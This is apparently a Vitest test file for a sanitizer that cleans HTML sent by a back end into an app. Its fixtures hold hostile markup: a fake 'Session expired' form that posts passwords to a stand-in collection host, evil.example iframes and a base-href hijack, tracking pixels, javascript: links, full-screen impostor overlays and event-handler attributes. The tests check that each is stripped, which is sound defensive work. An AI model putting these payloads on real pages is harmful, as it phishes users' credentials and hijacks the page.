import { describe, expect, it } from "vitest";
import { fireEvent, render, waitFor } from "@testing-library/react";
import { installPlatform } from "@/platform/services";
import { MemoryUrlLauncher } from "@/platform/urlLauncher/memory";
import overlayCss from "../loadingOverlay/LoadingOverlayHost.module.css";
import { HtmlText } from "./HtmlText";
import { heldHtmlSanitizer, sanitizeBackendHtml } from "./sanitize";

// Markup a hostile back end sent in a home popup: it runs no script, yet it phishes and takes over.
const PHISHING = `
  <p style="position:fixed;inset:0;z-index:9999;color:red;text-align:center">Session expired</p>
  <style>body{display:none}</style>
  <form action="https://collect.example/steal" method="post">
    <input name="user"><input type="password" name="pass"><button>Sign in again</button>
  </form>
  <iframe src="https://evil.example"></iframe><object data="https://evil.example/x"></object>
  <base href="https://evil.example/">
  <img src="http://tracker.example/p.gif"><img src="https://cdn.example/ok.png" srcset="http://tracker.example/2x.gif 2x">
  <a href="httpjavascript:alert(1)">one</a><a href="javascript:alert(1)">two</a><a href="https://site.example/promo" target="_self">promo</a>`;

// Markup that wears the app's own names: its full-screen layer at z-index 10000, the start-up still's
// id, or a link spread over the whole screen; and an image map whose areas would navigate the app.
const IMPOSTOR = `
  <div class="${overlayCss.layer}">Update now</div>
  <div id="boot-splash">Session expired</div>
  <a class="${overlayCss.layer}" id="cover" href="https://site.example/win" style="position:fixed;inset:0">win</a>
  <img src="https://cdn.example/map.png" usemap="#prizes" alt="prizes">
  <map name="prizes">
    <area shape="rect" coords="0,0,50,50" href="https://site.example/prize" alt="prize">
    <area shape="rect" coords="50,0,100,50" href="javascript:alert(1)" alt="script">
    <area shape="rect" coords="0,50,50,100" href="/login" alt="app route">
  </map>`;

function cleaned(html: string): HTMLElement {
  const box = document.createElement("div");
  box.innerHTML = sanitizeBackendHtml(html) ?? "";
  return box;
}

describe("the back-end HTML profile", () => {
  it("removes forms, inputs, buttons, style sheets, frames, objects and base elements", () => {
    const box = cleaned(PHISHING);
    for (const tag of ["form", "input", "button", "style", "iframe", "object", "base"]) expect(box.querySelector(tag), tag).toBeNull();
    expect(box.textContent).toContain("Session expired");
  });

  it("keeps only harmless style properties: nothing that places a box over the app", () => {
    const style = cleaned(PHISHING).querySelector("p")?.getAttribute("style") ?? "";
    expect(style).not.toMatch(/position|inset|z-index/);
    expect(style).toContain("color: red");
    expect(style).toContain("text-align: center");
    expect(
      cleaned(`<span style="background-color: url(https://x.example/a.png)">x</span>`).querySelector("span")?.hasAttribute("style"),
    ).toBe(false);
  });

  it.each([
    ["https://cdn.example/ok.png", true],
    ["http://127.0.0.1:8787/cdn/a.png", true],
    ["http://tracker.example/p.gif", false],
    ["data:image/svg+xml,<svg/>", false],
    ["//tracker.example/p.gif", false],
  ])("shows a picture from %s: %s", (src, kept) => {
    expect(cleaned(`<img src="${src}">`).querySelector("img") !== null).toBe(kept);
  });

  it("keeps links to web addresses only, and drops every other scheme", () => {
    const links = [...cleaned(PHISHING).querySelectorAll("a")];
    expect(links.map((a) => a.getAttribute("href"))).toEqual([null, null, "https://site.example/promo"]);
    expect(links.every((a) => a.getAttribute("target") === "_blank" && a.getAttribute("rel") === "noopener noreferrer")).toBe(true);
    expect(cleaned(PHISHING).querySelector("img")?.hasAttribute("srcset")).toBe(false);
  });

  it("opens a tapped link through the URL launcher and leaves the app's page where it is", async () => {
    const launcher = new MemoryUrlLauncher();
    installPlatform({ urlLauncher: launcher });
    const { container } = render(<HtmlText html={PHISHING} />);
    const promo = [...container.querySelectorAll("a")].at(-1)!;
    const event = new MouseEvent("click", { bubbles: true, cancelable: true });
    promo.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    fireEvent.click(container.querySelector("a")!);
    await waitFor(() => expect(launcher.opened).toEqual(["https://site.example/promo"]));
  });

  it.each([
    ["the full-screen layer's class", "div"],
    ["the start-up still's id", "div:nth-of-type(2)"],
    ["a link spread over the screen", "a"],
  ])("drops the app's own names: %s", (_name, selector) => {
    const element = cleaned(IMPOSTOR).querySelector(selector)!;
    expect([element.hasAttribute("class"), element.hasAttribute("id"), element.hasAttribute("style")]).toEqual([false, false, false]);
  });

  it("an impostor text matches none of the app's styles or elements once rendered", async () => {
    const { container } = render(<HtmlText html={IMPOSTOR} />);
    await waitFor(() => expect(container.textContent).toContain("Session expired"));
    expect(document.getElementById("boot-splash")).toBeNull();
    expect(document.querySelector(`.${overlayCss.layer}`)).toBeNull();
  });

  it("sends an image map's areas to web addresses only, in a new tab", () => {
    const box = cleaned(IMPOSTOR);
    expect(box.querySelector("img")?.getAttribute("usemap")).toBe("#prizes");
    const areas = [...box.querySelectorAll("area")];
    expect(areas.map((area) => area.getAttribute("href"))).toEqual(["https://site.example/prize", null, null]);
    expect(areas.every((area) => area.getAttribute("target") === "_blank" && area.getAttribute("rel") === "noopener noreferrer")).toBe(
      true,
    );
  });

  it("opens a tapped area through the URL launcher, and an area without an address opens nothing", async () => {
    const launcher = new MemoryUrlLauncher();
    installPlatform({ urlLauncher: launcher });
    const { container } = render(<HtmlText html={IMPOSTOR} />);
    await waitFor(() => expect(container.querySelectorAll("area")).toHaveLength(3));
    const taps = [...container.querySelectorAll("area")].map((area) => {
      const event = new MouseEvent("click", { bubbles: true, cancelable: true });
      area.dispatchEvent(event);
      return event.defaultPrevented;
    });
    expect(taps).toEqual([true, true, true]);
    await waitFor(() => expect(launcher.opened).toEqual(["https://site.example/prize"]));
  });

  // Handlers wherever a parser puts them: the body's own, upper case, inside foreign markup, a
  // template's separate tree, a fallback block and an element the cleaner keeps.
  const HANDLERS = `<body onload="a()"><img src="https://cdn.example/a.png" ONERROR="b()">
    <p onclick="c()" title="kept">text</p><svg><rect onmouseover="d()"/></svg>
    <template><b onfocus="e()">t</b></template><noscript><i onpointerdown="f()">n</i></noscript>`;

  it("never lets the cleaner's own documents hold a handler, and leaves none in the text", () => {
    const cleaner = heldHtmlSanitizer()!;
    const seen: string[] = [];
    cleaner.addHook("uponSanitizeElement", (node) => {
      if (node.nodeType === 1) seen.push(...(node as Element).getAttributeNames());
    });
    try {
      const box = cleaned(HANDLERS);
      expect(seen.filter((name) => /^on/i.test(name))).toEqual([]);
      expect(seen).toContain("title");
      const names = [box, ...box.querySelectorAll("*")].flatMap((element) => element.getAttributeNames());
      expect(names.filter((name) => /^on/i.test(name))).toEqual([]);
      expect(box.querySelector("p")?.getAttribute("title")).toBe("kept");
      expect(box.textContent).toContain("text");
    } finally {
      cleaner.removeHook("uponSanitizeElement");
    }
  });
});
